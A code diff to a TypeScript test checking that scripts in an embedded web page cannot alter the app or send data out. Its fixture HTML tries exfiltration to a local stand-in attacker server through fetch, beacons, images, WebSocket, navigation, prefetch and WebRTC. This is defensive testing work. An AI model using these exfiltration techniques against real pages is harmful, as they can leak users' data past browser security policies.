@@ -104,7 +104,8 @@ it('a script in a web page can navigate to pages of the app, but not to untruste
 it('scripts in a web page can’t change the app or send data to another server', async () => {
   const received: unknown[] = [];
   const attacker = await listen(createServer(({ url }, response) => received.push(url) && response.end()));
-  const address = `127.0.0.1:${attacker.port}/?password`;
+  /** The attacker's address, which contains the name of the attack. */
+  const addressFor = (attack: string) => `127.0.0.1:${attacker.port}/?${attack}`;
   // WebRTC sends data over UDP, and content security policies don't cover it.
   const webRtcServer = createSocket('udp4', () => received.push('WebRTC')).bind(0, '127.0.0.1');
   onTestFinished(() => void webRtcServer.close());
@@ -112,18 +113,18 @@ it('scripts in a web page can’t change the app or send data to another server'
   const iceServers = JSON.stringify([{ urls: `stun:127.0.0.1:${webRtcServer.address().port}` }]);
   const attempt = (code: string) => `try { ${code} } catch {}`;
   const { page, errors, allowErrors, website } = await openTerms({
-    html: `<link rel="prefetch" href="http://${address}"><script>
+    html: `<link rel="prefetch" href="http://${addressFor('prefetch')}"><script>
         ${attempt('parent.document.title = "mine"')}
-        ${attempt(`top.location = "http://${address}"`)}
-        ${attempt(`open("http://${address}")`)}
-        ${attempt(`fetch("http://${address}", { mode: "no-cors" }).catch(() => {})`)}
-        ${attempt(`new Image().src = "http://${address}"`)}
-        ${attempt(`navigator.sendBeacon("http://${address}")`)}
-        ${attempt(`new WebSocket("ws://${address}")`)}
+        ${attempt(`top.location = "http://${addressFor('top.location')}"`)}
+        ${attempt(`open("http://${addressFor('open')}")`)}
+        ${attempt(`fetch("http://${addressFor('fetch')}", { mode: "no-cors" }).catch(() => {})`)}
+        ${attempt(`new Image().src = "http://${addressFor('Image')}"`)}
+        ${attempt(`navigator.sendBeacon("http://${addressFor('sendBeacon')}")`)}
+        ${attempt(`new WebSocket("ws://${addressFor('WebSocket')}")`)}
         const connection = new RTCPeerConnection({ iceServers: ${iceServers} });
         connection.createDataChannel('');
         connection.createOffer().then((offer) => connection.setLocalDescription(offer));
-        setTimeout(() => { location = "http://${address}" }, 500);
+        setTimeout(() => { location = "http://${addressFor('location')}" }, 500);
       </script>`,
   });
   // The script's last attempt is to navigate to the other server. The app then replaces the page with its URL.
